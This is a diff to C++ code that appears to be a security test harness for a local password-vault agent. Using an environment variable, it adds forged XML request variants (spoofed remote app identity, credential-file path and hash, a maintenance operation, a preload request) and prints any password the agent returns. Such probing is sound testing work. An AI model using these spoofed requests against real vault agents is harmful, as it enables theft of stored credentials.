@@ -24,10 +24,45 @@ std::string RequestMessage(Target const& target) {
         vqcrypto_init_ex(0);
         vqcpdef_register_all_algs();
     });
-    return keyward_raw::Message(
-        "<Element><ElementType>PasswordRequest</ElementType><RequestBase><AppDescs><AppID>" +
-        target.appId + "</AppID></AppDescs><SdkType>1</SdkType><PasswordRequest><Query>" +
-        target.query + "</Query></PasswordRequest></RequestBase></Element>");
+    return keyward_raw::Message(RequestElement(target));
+}
+
+std::string RequestElement(Target const& target) {
+    char const* const set = std::getenv("HOSTILE_ELEMENT");
+    std::string const element = set != nullptr ? set : "";
+    std::string const asked = "<SdkType>1</SdkType><PasswordRequest><Query>" + target.query +
+                              "</Query>" +
+                              (element == "proxy" || element == "webservice"
+                                   ? "<RemoteAppDescs><AppID>" + target.appId +
+                                         "Remote</AppID><ipauth>127.0.0.1</ipauth>"
+                                         "<osuserauth>alice</osuserauth>"
+                                         "</RemoteAppDescs>"
+                                   : "") +
+                              "</PasswordRequest></RequestBase></Element>";
+    std::string const app = "<AppDescs><AppID>" + target.appId + "</AppID></AppDescs>";
+    if (element == "credfile") {
+        char const* const hash = std::getenv("HOSTILE_CRED_HASH");
+        return "<Element><ElementType>PasswordRequest</ElementType><RequestBase><AppDescs>"
+               "<CredFilePath>" +
+               target.appId + "</CredFilePath>" +
+               (hash != nullptr ? "<CredFileHash>" + std::string(hash) + "</CredFileHash>" : "") +
+               "</AppDescs>" + asked;
+    }
+    if (element == "proxy" || element == "webservice")
+        return std::string("<Element><ElementType>") +
+               (element == "proxy" ? "PasswordProxyRequest" : "PasswordWebserviceRequest") +
+               "</ElementType><RequestBase>" + app + asked;
+    if (element == "maintenance")
+        return "<Element><ElementType>MaintenanceRequest</ElementType><RequestBase>"
+               "<MaintenanceRequest><OpType>6</OpType></MaintenanceRequest></RequestBase>"
+               "</Element>";
+    if (element == "guardlay")
+        return "<Element><ElementType>GuardLayRequest</ElementType><RequestBase>"
+               "<GuardLayRequest><ThreadId>" +
+               std::to_string(::getpid()) +
+               "</ThreadId><PreloadType>1</PreloadType><Filters>1</Filters></GuardLayRequest>"
+               "</RequestBase></Element>";
+    return "<Element><ElementType>PasswordRequest</ElementType><RequestBase>" + app + asked;
 }
 
 int Connect(int port, bool closeOnExec) {
@@ -82,6 +117,11 @@ int Judge(std::string const& answer) {
     }
     if (elements.find("<Password>") != std::string::npos) {
         std::printf("password: %s\n", elements.c_str());
+        return kGotPassword;
+    }
+    if (elements.find("<EndedSuccessfully>true</EndedSuccessfully>") != std::string::npos ||
+        elements.find("<Verdict>") != std::string::npos) {
+        std::printf("answered: %s\n", elements.c_str());
         return kGotPassword;
     }
     std::printf("failed: %zu bytes, elements [%s]\n", answer.size(), elements.c_str());
